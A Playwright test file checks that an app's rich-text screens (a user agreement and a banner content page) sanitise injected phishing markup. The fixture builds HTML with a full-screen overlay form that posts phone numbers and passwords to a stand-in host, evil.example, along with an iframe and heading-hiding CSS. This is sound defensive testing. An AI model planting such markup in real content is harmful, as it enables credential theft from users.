import type { Page } from '@playwright/test'
import { expect, pageStack, shot, test, topPage, type Backend } from './fixtures'

const WEB_VIEW = 'pages/setting/webView/index'

/** A phishing page as a compromised content source would send it, around harmless text and a link. */
function phishing(link: string): string {
  return (
    '<p>尊敬的用户：</p>' +
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff">' +
    '<form action="https://evil.example/collect" method="post"><p>账号异常，请重新验证</p>' +
    '<input name="phone" placeholder="手机号"><input type="password" name="pwd"><button type="submit">验证</button></form></div>' +
    '<style>.title-bar, .kong-details__title { display: none }</style>' +
    '<iframe src="https://evil.example/login"></iframe>' +
    // A div: the banner page's normaliser gives every paragraph a style of its own.
    '<div style="color:rgb(230, 0, 0);text-align:center;font-size:20px;transform:scale(40)">活动规则</div>' +
    `<p><a href="${link}">查看详情</a></p>`
  )
}

interface RichTextScreen {
  name: string
  /** Plants `markup` in the backend and answers the page address that shows it. */
  plant(backend: Backend, markup: string): Promise<string>
  /** The heading of the page that the markup must not hide. */
  heading: string
}

const SCREENS: RichTextScreen[] = [
  {
    name: 'the user agreement',
    async plant(backend, markup) {
      await backend.app.db
        .updateTable('content_configs')
        .set({ value: markup })
        .where('key', '=', 'tolmen.ravit.content.contentConfig.userAgreement')
        .execute()
      return 'pages/setting/userAgreement/index'
    },
    heading: '.title-bar__text',
  },
  {
    name: 'a banner content page',
    async plant(backend, markup) {
      const banner = await backend.app.db
        .selectFrom('app_contents')
        .select('id')
        .where('category', '=', 'shoppingDisplayPics')
        .where('tap_type', '=', 'diyInfo')
        .orderBy('sort')
        .limit(1)
        .executeTakeFirstOrThrow()
      await backend.app.db.updateTable('app_contents').set({ content: markup }).where('id', '=', banner.id).execute()
      return `pages/shopping/kongDetails/kongDetails?title=${encodeURIComponent('活动')}&id=${banner.id}`
    },
    heading: '.kong-details__title',
  },
]

/** Records every request to the outside host of the phishing markup (and refuses it), as "METHOD type url". */
async function outsideRequests(page: Page): Promise<string[]> {
  const seen: string[] = []
  await page.route('https://evil.example/**', (route) => {
    const request = route.request()
    seen.push(`${request.method()} ${request.resourceType()} ${request.url()}`)
    return route.abort()
  })
  return seen
}

for (const screen of SCREENS) {
  test(`${screen.name} shows no phishing form or overlay, keeps its styled text, and opens its link in the web viewer`, async ({
    page,
    backend,
  }) => {
    const outside = await outsideRequests(page)
    const link = `${backend.url}/static-pics/avatar-corgi.svg`
    const address = await screen.plant(backend, phishing(link))
    const path = address.split('?')[0]
    await page.goto(`${backend.url}/#/${address}`)
    const content = topPage(page).locator('article')
    await expect(content.getByText('尊敬的用户：')).toBeVisible()
    await expect(content.getByText('账号异常，请重新验证')).toBeVisible()

    expect(await content.locator('form, input, button, textarea, select, style, iframe, object, embed').count()).toBe(0)
    const positioned = await content.evaluate((root) =>
      [...root.querySelectorAll('*')].filter((el) => getComputedStyle(el).position !== 'static' || getComputedStyle(el).transform !== 'none').length,
    )
    expect(positioned).toBe(0)
    await expect(topPage(page).locator(screen.heading)).toBeVisible()

    const rules = content.getByText('活动规则')
    await expect(rules).toHaveCSS('color', 'rgb(230, 0, 0)')
    await expect(rules).toHaveCSS('text-align', 'center')
    await expect(rules).toHaveCSS('font-size', '20px')
    await shot(page, `rich-text-${path.split('/')[2]}`)

    await content.getByText('查看详情').click()
    await expect(topPage(page)).toHaveAttribute('data-page', WEB_VIEW)
    await expect(topPage(page).locator('iframe')).toHaveAttribute('src', link)
    expect(await pageStack(page)).toEqual([path, WEB_VIEW])
    expect(new URL(page.url()).origin).toBe(backend.url)
    // The banner page's normaliser turns frames into videos, which may fetch their address as media; never as a page or a post.
    expect(outside.filter((request) => !request.startsWith('GET media '))).toEqual([])
  })
}
